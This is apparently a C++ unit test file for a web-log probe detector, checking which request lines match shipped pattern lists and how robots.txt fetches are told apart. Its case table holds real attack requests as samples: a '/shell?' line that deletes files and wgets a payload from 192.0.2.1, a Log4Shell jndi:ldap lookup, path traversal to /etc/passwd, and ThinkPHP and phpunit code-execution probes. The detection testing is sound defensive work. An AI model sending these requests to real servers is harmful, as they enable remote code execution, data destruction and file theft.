/*
 * Checks which request lines count as probes and which pattern is reported for them. The first
 * test runs a table of real-looking requests against the shipped lists, while the second writes
 * small lists to a temporary directory, so its pattern counts don't depend on the shipped data.
 * Loading comes before asking, and a second load on the same object has to replace what the first
 * one left. The last test covers the separate check for robots.txt fetches.
 */
#include "ProbePaths.h"

#include "TestSupport.h"

#include <string>

namespace
{

struct CProbeCase
{
    const char* pRequest;
    // The probe pattern found, or "" for none.
    const char* pProbe;
};

// With the shipped data/ProbePaths.txt and data/BotRequests.txt.
const CProbeCase ShippedCases[] = {
    {"GET /wp-login.php HTTP/1.1", "/wp-login.php"},
    {"POST /xmlrpc.php HTTP/1.1", "/xmlrpc.php"},
    {"GET /blog/wp-login.php?redirect_to=%2F HTTP/1.1", "/wp-login.php"},
    {"GET /.env HTTP/1.1", "/.env"},
    {"GET /app/.env.production HTTP/1.1", "/.env"},
    {"GET /.git/config HTTP/1.1", "/.git/"},
    {"GET /phpmyadmin/index.php HTTP/1.1", "/phpmyadmin"},
    {"GET /phpMyAdmin/scripts/setup.php HTTP/1.1", "/phpMyAdmin"},
    {"GET /cgi-bin/luci/;stok=/locale HTTP/1.1", "/cgi-bin/"},
    {"POST /boaform/admin/formLogin HTTP/1.1", "/boaform/"},
    {"POST /vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php HTTP/1.1", "/vendor/phpunit"},
    {"GET /shell?cd+/tmp;rm+-rf+*;wget+http://192.0.2.1/jaws HTTP/1.1", "/shell?"},
    {"GET /index.php?s=/Index/\\think\\app/invokefunction&function=call_user_func HTTP/1.1",
     "/invokefunction"},
    {"GET /cgi-bin/../../../../etc/passwd HTTP/1.1", "/cgi-bin/"},
    {"GET /static/../../etc/passwd HTTP/1.1", "../../"},
    {"GET /?x=${jndi:ldap://192.0.2.1/a} HTTP/1.1", "${jndi:"},
    {"GET /?x=%24%7Bjndi%3Aldap HTTP/1.1", "%24%7Bjndi"},
    {"GET /admin/config.php HTTP/1.1", "/admin/config.php"},
    // Ordinary requests.
    {"GET / HTTP/1.1", ""},
    {"GET /index.html HTTP/1.1", ""},
    {"GET /blog/how-to-use-git/ HTTP/1.1", ""},
    {"GET /environment.html HTTP/1.1", ""},
    {"GET /wp-content/uploads/2024/01/photo.jpg HTTP/1.1", ""},
    {"GET /favicon.ico HTTP/1.1", ""},
    {"-", ""},
    {"", ""},
    // robots.txt is a pattern of BotRequests.txt, but fetching it is no probe.
    {"GET /robots.txt HTTP/1.1", ""},
};

} // namespace

// Where a request holds two patterns, the table fixes which one is reported:
// "/cgi-bin/../../../../etc/passwd" must give "/cgi-bin/", although "../../" is found in another
// case.
TEST(ProbePaths, FindsProbesWithTheShippedLists)
{
    CProbePaths Probes;
    ASSERT_TRUE(Probes.Load(SourceDir() + "/data"));
    for (const CProbeCase& Case : ShippedCases)
    {
        EXPECT_EQ(Probes.FindProbe(Case.pRequest), Case.pProbe) << Case.pRequest;
        // An expected "" begins with its terminating zero, so the same column also says that
        // IsProbe must be false.
        EXPECT_EQ(Probes.IsProbe(Case.pRequest), *Case.pProbe != 0) << Case.pRequest;
    }
}

TEST(ProbePaths, BotRequestPatternsCountButNotTheRobotsFetch)
{
    CTempDir Dir;
    // Of these four lines one pattern may remain: the two that a robots.txt fetch would match and
    // the empty line don't count. The first line ends in CR LF, so a carriage return left on it
    // would show in the count.
    Dir.Write("BotRequests.txt", "/robots.txt\r\nrobots\n\n/secret-admin\n");
    CProbePaths Probes;
    ASSERT_TRUE(Probes.Load(Dir.Path()));
    EXPECT_EQ(Probes.GetPatternCount(), 1u);
    EXPECT_FALSE(Probes.HasProbePaths());
    EXPECT_TRUE(Probes.IsProbe("GET /secret-admin/ HTTP/1.1"));
    EXPECT_FALSE(Probes.IsProbe("GET /robots.txt HTTP/1.1"));
    EXPECT_FALSE(Probes.IsProbe("GET /.env HTTP/1.1"));

    // Case matters, as in the pattern files.
    Dir.Write("ProbePaths.txt", "/.env\n");
    ASSERT_TRUE(Probes.Load(Dir.Path()));
    // One pattern from each file. A count of 3 would mean that the second load had added to the
    // first.
    EXPECT_EQ(Probes.GetPatternCount(), 2u);
    EXPECT_TRUE(Probes.HasProbePaths());
    EXPECT_TRUE(Probes.IsProbe("GET /.env HTTP/1.1"));
    EXPECT_FALSE(Probes.IsProbe("GET /.ENV HTTP/1.1"));

    CTempDir Empty;
    // A directory without either list makes the load fail, and the patterns loaded before must be
    // gone too.
    EXPECT_FALSE(Probes.Load(Empty.Path()));
    EXPECT_FALSE(Probes.IsProbe("GET /.env HTTP/1.1"));
    EXPECT_EQ(Probes.FindProbe("GET /.env HTTP/1.1"), "");
}

TEST(ProbePaths, TellsRobotsTxtRequests)
{
    // The false cases are near misses: a longer name, a subdirectory, another case, two spaces and
    // a missing method. A missing protocol is accepted.
    const std::pair<const char*, bool> Cases[] = {
        {"GET /robots.txt HTTP/1.1", true},
        {"GET /robots.txt HTTP/1.0", true},
        {"HEAD /robots.txt HTTP/1.1", true},
        {"GET /robots.txt?x=1 HTTP/1.1", true},
        {"GET /robots.txt", true},
        {"GET /robots.txt.bak HTTP/1.1", false},
        {"GET /blog/robots.txt HTTP/1.1", false},
        {"GET /Robots.txt HTTP/1.1", false},
        {"GET  /robots.txt HTTP/1.1", false},
        {"/robots.txt", false},
        {"-", false},
        {"", false},
    };
    for (const auto& [pRequest, bRobots] : Cases)
        EXPECT_EQ(IsRobotsTxtRequest(pRequest), bRobots) << pRequest;
}
